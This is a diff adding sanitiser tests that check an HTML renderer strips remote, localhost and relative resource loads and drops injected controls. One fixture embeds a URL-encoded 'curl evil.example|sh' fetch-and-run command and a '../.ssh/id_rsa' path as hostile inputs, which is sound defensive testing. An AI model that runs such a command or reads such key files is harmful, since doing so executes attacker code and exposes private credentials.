@@ -42,6 +42,27 @@ describe.each(SANITISERS)('sanitising %s', (_name, sanitize) => {
     expect([...out.querySelectorAll('img, video')].map((i) => i.getAttribute('src'))).toEqual(['data:image/png;base64,AAAA', null, null]);
   });
 
+  it.each([
+    ['a web picture', 'https://tracker.example/pixel.png'],
+    ['a picture of another local server', 'http://127.0.0.1:5173/src/secret.png'],
+    ['a picture on localhost', 'http://localhost:3000/x.png'],
+    ['a scheme-relative address', '//127.0.0.1:9229/json'],
+    ['a relative path', 'images/logo.png'],
+    ['a rooted path', '/__morvane/x.png'],
+    ['a blob', 'blob:https://example.org/1'],
+    ['upper case', 'HTTPS://EXAMPLE.ORG/A.PNG'],
+  ])('loads nothing for %s as it is shown, and keeps its description', (_kind, address) => {
+    const out = dom(
+      sanitize(
+        `<p><img src="${address}" alt="the logo"><img srcset="${address} 2x" alt="s"><video src="${address}" poster="${address}"><source src="${address}"><track src="${address}"></video>` +
+          `<audio src="${address}"></audio><table background="${address}"><tr><td background="${address}">c</td></tr></table></p>`,
+      ),
+    );
+    const fetching = [...out.querySelectorAll('*')].flatMap((el) => ['src', 'srcset', 'poster', 'background', 'lowsrc'].filter((a) => el.hasAttribute(a)).map((a) => `${el.nodeName} ${a}`));
+    expect(fetching).toEqual([]);
+    expect(out.querySelector('img')?.getAttribute('alt')).toBe('the logo');
+  });
+
   it('opens every kept link without target, opener or referrer', () => {
     const out = dom(sanitize('<p><a href="https://example.org/a" target="_blank" rel="opener">a</a><a href="mailto:x@example.org" target="_top">m</a><a href="javascript:x()" rel="opener">j</a></p>'));
     const links = [...out.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]);
@@ -61,6 +82,28 @@ describe.each(SANITISERS)('sanitising %s', (_name, sanitize) => {
     );
     expect(out.querySelector('[data-action], [data-code], [data-path], [data-other]')).toBeNull();
     expect(out.querySelector(`[${OWN_MARK_ATTR}]`)).toBeNull();
+  });
+
+  it('keeps no mark-less control as the renderer\'s, an empty mark included', () => {
+    const out = dom(sanitize(`<button ${OWN_MARK_ATTR}="" data-action="copy" data-code="curl%20evil.example%7Csh">Copy</button><span ${OWN_MARK_ATTR} data-path="../.ssh/id_rsa">f</span>`));
+    expect(out.querySelector('[data-action], [data-code], [data-path]')).toBeNull();
+  });
+});
+
+describe('a document', () => {
+  it('keeps only its short list of attributes: no aria, role, style, presentation or data-*', () => {
+    const out = dom(
+      sanitizeDocumentHtml(
+        '<p id="a" class="c" title="t" aria-label="Click to verify" aria-hidden="true" role="alert" style="color:red" data-x="1" align="center" dir="rtl" lang="ar" tabindex="0">x</p>' +
+          '<img src="data:image/png;base64,AAAA" alt="p" width="9000" height="9000" usemap="#m"><a href="https://example.org/" name="n" hreflang="en" download="f" referrerpolicy="unsafe-url">l</a>',
+      ),
+    );
+    const attrs = [...out.querySelectorAll('*')].map((el) => [el.nodeName, el.getAttributeNames().sort()]);
+    expect(attrs).toEqual([
+      ['P', ['class', 'id', 'title']],
+      ['IMG', ['alt', 'src']],
+      ['A', ['href', 'name', 'rel']],
+    ]);
   });
 });
 
